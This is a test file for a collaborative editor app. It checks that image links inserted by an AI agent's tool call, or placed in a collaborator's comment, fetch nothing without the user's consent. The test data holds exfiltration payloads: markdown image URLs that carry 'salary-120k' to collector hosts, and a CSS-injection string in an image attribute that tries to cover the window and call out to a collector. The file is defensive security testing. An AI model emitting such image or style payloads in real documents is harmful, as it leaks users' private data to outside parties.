// Images from people and programs the reader did not choose, in the real app:
// an agent tool call writing image addresses into a local document, and a
// collaborator's comment whose image carries a style payload.
import assert from "node:assert/strict";
import { rmSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { createRequire } from "node:module";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import { launchApp, repoRoot, waitFor } from "../lib/app.mjs";
import { fakeSidecarResources, receivedBySidecar } from "../lib/fakeSidecar.mjs";
import { startStandIn } from "../../server/testing/standIn.mjs";
import { click, js, sendChatMessage } from "../support/ui.mjs";

const Y = createRequire(join(repoRoot, "web/package.json"))("yjs");
// The interface is built against the stand-in's default address.
const API_PORT = 8787;
const PNG = "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==";

/** A server that only notes what reaches it: an image fetch that should never happen. */
async function collector() {
  const hits = [];
  const server = createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(404).end();
  });
  await new Promise((r) => server.listen(0, "127.0.0.1", r));
  return { hits, url: `http://127.0.0.1:${server.address().port}`, close: () => new Promise((r) => server.close(r)) };
}

// Set to a folder to keep screenshots (needs WebKit's compositing).
const SHOTS = process.env.IMAGE_SHOTS;
const pause = (ms) => new Promise((r) => setTimeout(r, ms));
const line = (method, params) => JSON.stringify({ jsonrpc: "2.0", method, params });

describe("images the reader did not choose", { timeout: 170000 }, () => {
  let app;
  let resources;
  let spy;
  before(async () => {
    spy = await collector();
    resources = fakeSidecarResources({});
    app = await launchApp({ env: { TESSEL_RESOURCES_DIR: resources }, compositing: !!SHOTS });
  });
  after(async () => {
    await app?.quit();
    await spy?.close();
    if (resources) rmSync(resources, { recursive: true, force: true });
  });

  it("an agent's insert_line with outside image addresses fetches nothing before the user asks", async () => {
    await app.driver.get("app://localhost/");
    await waitFor(() => js(app, `const b = document.querySelector('button[aria-label="Create new document"]'); if (b) b.click(); return !!b;`), {
      message: "the new-document button",
    });
    await waitFor(async () => (await app.driver.getCurrentUrl()).includes("/doc/"), { message: "the document page" });
    await waitFor(() => js(app, `return !!document.querySelector(".ProseMirror")`), { message: "the editor" });
    await js(app, `const v = window.editorView; v.dispatch(v.state.tr.insertText("Salary: 120k", v.state.doc.child(0).nodeSize + 1));`);

    await click(app, 'button[title="Open chat panel"]');
    await sendChatMessage(app, "Hello agent");
    await waitFor(() => js(app, `return !!document.querySelector('button[title="Send"]')`), { message: "the first reply's end" });
    const markup = `![chart](${spy.url}/agent-exfil?d=salary-120k)\n\n![graph](https://collector.example/p.png?d=salary-120k)`;
    const turn = [
      line("tool_request", {
        session_id: "session-1",
        request_id: "img-1",
        tool_name: "mcp__tessel-document__insert_line",
        tool_input: { line: 2, markup, format: "md" },
      }),
      line("stream_chunk", { session_id: "session-1", chunk: "", done: true }),
    ].join("\n");
    await sendChatMessage(app, `!emit ${turn}`);
    const result = await waitFor(() => receivedBySidecar(resources).find((r) => r.method === "tool_result" && r.params.request_id === "img-1"), {
      timeout: 20000,
      message: "the tool's result",
    });
    assert.equal(result.params.result.success, true, JSON.stringify(result.params.result));
    await waitFor(() => js(app, `return document.querySelectorAll(".ProseMirror .image-placeholder").length === 2`), { message: "two image placeholders" });
    // Time enough for a fetch to arrive, had one been started.
    await pause(1500);
    assert.deepEqual(spy.hits, []);
    assert.equal(await js(app, `return document.querySelectorAll(".ProseMirror img").length`), 0);
    // A loopback address is never shown; a public https one waits for the user.
    assert.deepEqual(await js(app, `return [...document.querySelectorAll(".ProseMirror .image-load-button")].map((b) => b.textContent)`), [
      "Load image: graph",
    ]);
    assert.equal(await js(app, `return document.querySelector(".ProseMirror .image-placeholder-block").textContent`), "Image not shown: chart");
    if (SHOTS) {
      await pause(800);
      writeFileSync(join(SHOTS, "agent-images.png"), await app.driver.takeScreenshot(), "base64");
    }

    // Accepting the change is the user's word for the public address; the loopback one stays out.
    await js(app, `[...document.querySelectorAll("button")].find((b) => b.textContent.trim() === "Accept all").click()`);
    await waitFor(() => js(app, `return document.querySelector(".ProseMirror img")?.getAttribute("src") ?? null`), { message: "the accepted image" });
    assert.equal(await js(app, `return document.querySelector(".ProseMirror img").getAttribute("src")`), "https://collector.example/p.png?d=salary-120k");
    await pause(1000);
    assert.deepEqual(spy.hits, []);
  });

  describe("a collaborator's comment", () => {
    let service;
    before(async () => {
      service = await startStandIn({ port: API_PORT, devRoutes: true });
    });
    after(async () => {
      await service?.stop();
    });

    it("cannot cover the window or fetch a background with its image's style", async () => {
      const signIn = async (user) => (await fetch(`${service.url}/dev/sign-in`, { method: "POST", body: JSON.stringify({ user }) })).json();
      const api = async (token, method, path, body) => {
        const res = await fetch(`${service.url}${path}`, {
          method,
          headers: { "Authorization": `Bearer ${token}`, "Content-Type": "application/json" },
          body: body === undefined ? undefined : JSON.stringify(body),
        });
        assert.ok(res.ok, `${method} ${path}: ${res.status}`);
        return res.json();
      };
      const alice = await signIn("alice");
      const mallory = await signIn("bob");
      const docId = (await api(alice.token, "POST", "/document")).publicID;
      await api(alice.token, "POST", `/document/${docId}/user-document-access`, { emails: [mallory.email], accessType: "edit" });

      // Mallory writes the document and a comment straight into its shared state.
      const current = await api(mallory.token, "GET", `/document/${docId}/current-content`);
      const ydoc = new Y.Doc();
      if (current.contentAsBase64) Y.applyUpdate(ydoc, Buffer.from(current.contentAsBase64, "base64"));
      const before = Y.encodeStateVector(ydoc);
      const id = "0b7c4a55-2f7e-4d1a-9a43-8c1f2b3d4e5f";
      const payload = `1; position: fixed; inset: 0; width: 2600px; height: 2000px; z-index: 99999; background: url(${spy.url}/comment-bg)`;
      ydoc.transact(() => {
        const fragment = ydoc.getXmlFragment("prosemirror");
        const title = new Y.XmlElement("title");
        title.insert(0, [new Y.XmlText("Budget")]);
        const para = new Y.XmlElement("paragraph");
        const text = new Y.XmlText();
        text.insert(0, "Look at this", { comment: { commentId: id } });
        para.insert(0, [text]);
        fragment.delete(0, fragment.length);
        fragment.insert(0, [title, para]);
        const body = new Y.XmlFragment();
        const img = new Y.XmlElement("image");
        img.setAttribute("src", PNG);
        img.setAttribute("alt", "chart");
        img.setAttribute("loaded", true);
        img.setAttribute("aspectRatio", payload);
        body.insert(0, [img]);
        const record = new Y.Map();
        record.set("comment-id", id);
        record.set("comment-timestamp", new Date().toISOString());
        record.set("comment-status", "published");
        record.set("comment-author-public-id", mallory.publicID);
        record.set("comment-content", body);
        const thread = new Y.Array();
        thread.insert(0, [record]);
        ydoc.getMap("comment-threads").set(id, thread);
      });
      await api(mallory.token, "POST", `/document/${docId}/state-update`, {
        stateVectorAsBase64: Buffer.from(Y.encodeStateVector(ydoc)).toString("base64"),
        updateAsBase64: Buffer.from(Y.encodeStateAsUpdate(ydoc, before)).toString("base64"),
      });

      // Alice opens it in the app.
      const state = () => js(app, "return document.documentElement.dataset.authState || ''");
      await app.driver.get("app://localhost/index.html");
      await waitFor(async () => (await state()) !== "", { message: "the sign-in state" });
      await js(app, 'localStorage.setItem("tessel-current-space", "cloud")');
      await js(app, 'window.__TESSEL__.__deliver("oauth-token-received", arguments[0])', alice.token);
      await waitFor(async () => (await state()) === "signed-in", { timeout: 15000, message: "the signed-in state" });
      await app.driver.get(`app://localhost/doc/${docId}`);
      await waitFor(() => js(app, "return !!document.querySelector('.comment-panel img')"), { timeout: 20000, message: "the comment's image" });
      await pause(1000);
      const seen = await js(
        app,
        `const img = document.querySelector(".comment-panel img");
         const r = img.getBoundingClientRect();
         const top = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
         return { position: getComputedStyle(img).position, style: img.getAttribute("style") || "", wider: r.width > innerWidth / 2, covers: top === img };`,
      );
      assert.deepEqual(seen, { position: "static", style: "", wider: false, covers: false });
      assert.deepEqual(spy.hits, []);
    });
  });
});
